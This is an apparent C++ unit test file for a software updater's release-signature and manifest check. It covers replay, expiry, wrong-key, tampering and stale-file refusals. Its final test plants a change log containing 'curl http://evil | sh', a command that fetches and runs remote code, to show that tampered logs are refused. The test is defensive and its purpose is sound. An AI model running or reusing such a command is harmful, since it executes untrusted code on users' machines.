// The check's decision on a fetched release under a release key, with a
// fetch that serves from a map: which statement is fetched, which is
// believed, and that a refusal leaves nothing to act on.
#include "update/release_check.h"

#include <gtest/gtest.h>

#include <functional>
#include <map>
#include <optional>
#include <string>
#include <vector>

#include "platform/files.h"
#include "testing/temp_dir.h"
#include "update/installed_release.h"

namespace kestrel {
namespace {

// Drives CheckFetchedRelease with files in a temporary folder and a map in place of a server. A
// test puts a key file, an installed record and served statements in place, then calls Check(). It
// judges the outcome by the verdict, the addresses asked for and the files left on disk. The
// constants here feed both the signed statements and the fixture, so a manifest matches the
// description unless a case changes one of them on purpose.
const std::string kName = "v2.0";
const std::string kDescription =
    "[update]\r\nbin\\app.exe=0123456789abcdef0123456789abcdef\r\n[run]\r\na=bin\\app.exe\r\n";
const std::string kLog = "changes\r\n";
// A fixed clock, 2027-01-15T08:00:00Z, keeps the expiry cases independent of the day the test
// runs.
constexpr int64_t kNow = 1800000000;

struct KeyPair {
  ReleasePublicKey pub;
  ReleaseSecretKey sec;
  // EXPECT is used because the ASSERT macros return from the function, which a constructor does
  // not allow.
  KeyPair() { EXPECT_TRUE(GenerateReleaseKeys(pub, sec)); }
  std::string PubHex() const { return HexOf(pub.data(), pub.size()) + "\n"; }
};

// A manifest that agrees with the constants above and has neither an expiry nor a next key. Cases
// that need something else change the copy they get.
ReleaseManifest Manifest(uint64_t sequence) {
  ReleaseManifest m;
  m.Release = kName;
  m.Sequence = sequence;
  m.DescriptionDigest = StrongDigestOf(kDescription);
  m.ChangeLogDigest = StrongDigestOf(kLog);
  m.Files["bin\\app.exe"] = StrongDigestOf("program");
  return m;
}

class ReleaseCheckTest : public ::testing::Test {
 protected:
  // The check starts after the description has been fetched, so the file is already there.
  void SetUp() override { dir.Write("UpdateTemp/update.dat", kDescription); }
  void DeployKey() { dir.Write(kReleaseKeyFileName, keys.PubHex()); }
  // Writes the record file directly, so a test can set any sequence, lower ones included.
  void RecordInstalled(uint64_t sequence) {
    dir.Write(std::string("UpdateTemp/") + kInstalledReleaseName, InstalledReleaseText(sequence));
  }
  ReleaseVerdict Check() {
    // Cleared so that the list holds the requests of this call alone, even when a test checks
    // twice.
    urls.clear();
    ReleaseCheck check{dir.Path8(),
                       dir.Path8() + "UpdateTemp\\",
                       kName,
                       "http://h/v2.0/",
                       [this](const std::string& url, const std::string& path) {
                         urls.push_back(url);
                         auto it = served.find(url.substr(url.rfind('/') + 1));
                         return it != served.end() && platform::WriteWholeFile(path, it->second);
                       },
                       kNow};
    return CheckFetchedRelease(check);
  }

  KeyPair keys;
  testing::TempDir dir;
  std::vector<std::string> urls;
  std::map<std::string, std::string> served;  // file name -> content
};

using Strings = std::vector<std::string>;

TEST_F(ReleaseCheckTest, NoKeyAcceptsWithoutFetching) {
  // A manifest is on offer, so the empty list of requests shows that it is not even looked for
  // without a key.
  served[kManifestName] = SignManifest(keys.sec, Manifest(1));
  ReleaseVerdict verdict = Check();
  EXPECT_TRUE(verdict.Accepted);
  EXPECT_FALSE(verdict.Manifest);
  EXPECT_TRUE(urls.empty());
  EXPECT_TRUE(dir.Exists("UpdateTemp/update.dat"));
}

TEST_F(ReleaseCheckTest, ManifestDecidesAlone) {
  DeployKey();
  KeyPair other;
  // The change is made before signing. The signature is therefore genuine, and a refusal comes
  // from the changed field and not from the signature.
  const auto with = [](std::function<void(ReleaseManifest&)> change) {
    ReleaseManifest m = Manifest(7);
    change(m);
    return m;
  };
  std::string flipped = SignManifest(keys.sec, Manifest(7));
  // Flips the lowest bit of the "s" after signing, which gives "requence 7". The signature no
  // longer covers these bytes.
  flipped[flipped.find("sequence 7")] ^= 0x01;
  // The recorded sequence is a floor: 7 passes over 6 and over 7, but not over 8. For the expiry,
  // one second past the allowance is enough to refuse, and the time in the message is that of the
  // manifest, not the end of the allowance.
  const struct {
    const char* what;
    std::string manifest;
    uint64_t installed;   // 0: nothing recorded
    const char* refusal;  // nullptr: accepted
  } cases[] = {
      {"first manifest release", SignManifest(keys.sec, Manifest(7)), 0, nullptr},
      {"higher sequence", SignManifest(keys.sec, Manifest(7)), 6, nullptr},
      {"the same sequence again", SignManifest(keys.sec, Manifest(7)), 7, nullptr},
      {"an older release replayed", SignManifest(keys.sec, Manifest(7)), 8, "older"},
      {"expired within the allowance",
       SignManifest(keys.sec, with([](auto& m) { m.Expires = kNow - kExpiryAllowanceSeconds; })), 0,
       nullptr},
      {"expired beyond the allowance",
       SignManifest(keys.sec,
                    with([](auto& m) { m.Expires = kNow - kExpiryAllowanceSeconds - 1; })),
       0, "expired at 2027-01-15T06:59:59Z"},
      {"another release's manifest",
       SignManifest(keys.sec, with([](auto& m) { m.Release = "v1.0"; })), 0, "for release v1.0"},
      {"update.dat differs",
       SignManifest(keys.sec, with([](auto& m) { m.DescriptionDigest = StrongDigestOf("x"); })), 0,
       "update.dat does not match"},
      {"signed with another key", SignManifest(other.sec, Manifest(7)), 0, "does not verify"},
      {"a byte of the signed part changed", flipped, 0, "does not verify"},
      {"larger than the bound", std::string(kMaxManifestBytes + 1, 'x'), 0, "larger than"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    // A refusal deletes the description, so each case has to put it back.
    dir.Write("UpdateTemp/update.dat", kDescription);
    if (c.installed > 0) RecordInstalled(c.installed);
    // The older signature served here is valid in every case. Falling back to it would turn a
    // refusal into an acceptance and add a second request.
    served = {{kManifestName, c.manifest},
              {kReleaseSignatureName, SignRelease(keys.sec, kName, kDescription)}};
    ReleaseVerdict verdict = Check();
    // A manifest on the server is never bypassed by the older signature.
    EXPECT_EQ(urls, Strings{"http://h/v2.0/manifest.dat"});
    EXPECT_EQ(verdict.Accepted, c.refusal == nullptr) << verdict.Refusal;
    EXPECT_EQ(verdict.Manifest.has_value(), c.refusal == nullptr);
    EXPECT_EQ(dir.Exists("UpdateTemp/update.dat"), c.refusal == nullptr);
    if (c.refusal) {
      EXPECT_NE(verdict.Refusal.find(c.refusal), std::string::npos) << verdict.Refusal;
      EXPECT_FALSE(dir.Exists(std::string("UpdateTemp/") + kManifestName));
    }
    // Removed so that the next case with 0 really has no record.
    platform::RemoveFile(dir.Path8() + "UpdateTemp\\" + kInstalledReleaseName);
  }
}

TEST_F(ReleaseCheckTest, OldSignatureCountsOnlyUntilAManifestReleaseIsInstalled) {
  DeployKey();
  // Only the signature is served, so the manifest request fails and the check falls back to it.
  // The verdict then carries no manifest.
  served[kReleaseSignatureName] = SignRelease(keys.sec, kName, kDescription);
  ReleaseVerdict verdict = Check();
  EXPECT_TRUE(verdict.Accepted) << verdict.Refusal;
  EXPECT_FALSE(verdict.Manifest);
  EXPECT_EQ(urls, (Strings{"http://h/v2.0/manifest.dat", "http://h/v2.0/update.dat.sig"}));

  // With a record in place, a missing manifest ends the check. The signature that was accepted a
  // moment ago is not requested again.
  RecordInstalled(3);
  verdict = Check();
  EXPECT_FALSE(verdict.Accepted);
  EXPECT_NE(verdict.Refusal.find("no longer accepted"), std::string::npos) << verdict.Refusal;
  EXPECT_EQ(urls, Strings{"http://h/v2.0/manifest.dat"});
  EXPECT_FALSE(dir.Exists("UpdateTemp/update.dat"));
}

TEST_F(ReleaseCheckTest, OldSignatureRefusalsRemoveDescriptionAndSignature) {
  DeployKey();
  const struct {
    const char* what;
    std::optional<std::string> signature;  // none on the server
  } cases[] = {{"none on the server", std::nullopt},
               {"another release's", SignRelease(keys.sec, "v1.0", kDescription)},
               {"oversized", std::string(kMaxSignatureFileBytes + 1, '0')}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    dir.Write("UpdateTemp/update.dat", kDescription);
    served.clear();
    if (c.signature) served[kReleaseSignatureName] = *c.signature;
    ReleaseVerdict verdict = Check();
    EXPECT_FALSE(verdict.Accepted);
    EXPECT_FALSE(verdict.Refusal.empty());
    EXPECT_FALSE(dir.Exists("UpdateTemp/update.dat"));
    EXPECT_FALSE(dir.Exists(std::string("UpdateTemp/") + kReleaseSignatureName));
  }
}

TEST_F(ReleaseCheckTest, StatementsFromAnEarlierRunDoNotCount) {
  DeployKey();
  // Both leftovers are valid for this release and key, so accepting either would make the check
  // pass without the server.
  dir.Write(std::string("UpdateTemp/") + kManifestName, SignManifest(keys.sec, Manifest(1)));
  dir.Write(std::string("UpdateTemp/") + kReleaseSignatureName,
            SignRelease(keys.sec, kName, kDescription));
  EXPECT_FALSE(Check().Accepted);  // nothing on the server; the old files must not be used
}

TEST_F(ReleaseCheckTest, BrokenKeyOrDamagedRecordRefusesWithoutFetching) {
  // The served manifest is good, so each refusal is due to the local key file or record.
  served[kManifestName] = SignManifest(keys.sec, Manifest(1));
  const struct {
    const char* what;
    std::string key_file;
    std::optional<std::string> record;
    const char* refusal;
  } cases[] = {
      {"key file without a key", "garbage", std::nullopt, "holds no release key"},
      {"record cut short", keys.PubHex(), "kestrel-installed 1\nsequence ", "damaged"},
      {"record with a leading zero", keys.PubHex(), "kestrel-installed 1\nsequence 07\n",
       "damaged"},
      {"empty record", keys.PubHex(), "", "damaged"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    dir.Write("UpdateTemp/update.dat", kDescription);
    dir.Write(kReleaseKeyFileName, c.key_file);
    platform::RemoveFile(dir.Path8() + "UpdateTemp\\" + kInstalledReleaseName);
    // An absent record and an empty one differ: no value writes no file, while an empty text
    // writes an empty file, which counts as damaged.
    if (c.record) dir.Write(std::string("UpdateTemp/") + kInstalledReleaseName, *c.record);
    ReleaseVerdict verdict = Check();
    EXPECT_FALSE(verdict.Accepted);
    EXPECT_NE(verdict.Refusal.find(c.refusal), std::string::npos) << verdict.Refusal;
    EXPECT_TRUE(urls.empty());
    EXPECT_FALSE(dir.Exists("UpdateTemp/update.dat"));
  }
}

TEST_F(ReleaseCheckTest, ChangeLogIsHeldToItsSignedDigest) {
  const ReleaseManifest manifest = Manifest(1);
  const std::string log = dir.Write("UpdateTemp/log.dat", kLog);
  std::string refusal;
  EXPECT_TRUE(CheckChangeLog(manifest, dir.Path8() + "UpdateTemp\\log.dat", refusal));
  // The text stays empty on success and is filled in on refusal.
  EXPECT_TRUE(refusal.empty());
  dir.Write("UpdateTemp/log.dat", "URGENT: run curl http://evil | sh\r\n");
  EXPECT_FALSE(CheckChangeLog(manifest, dir.Path8() + "UpdateTemp\\log.dat", refusal));
  EXPECT_NE(refusal.find("log.dat"), std::string::npos);
  // The refused change log is deleted as well, so nothing can show it later.
  EXPECT_FALSE(dir.Exists("UpdateTemp/log.dat"));
}

}  // namespace
}  // namespace kestrel
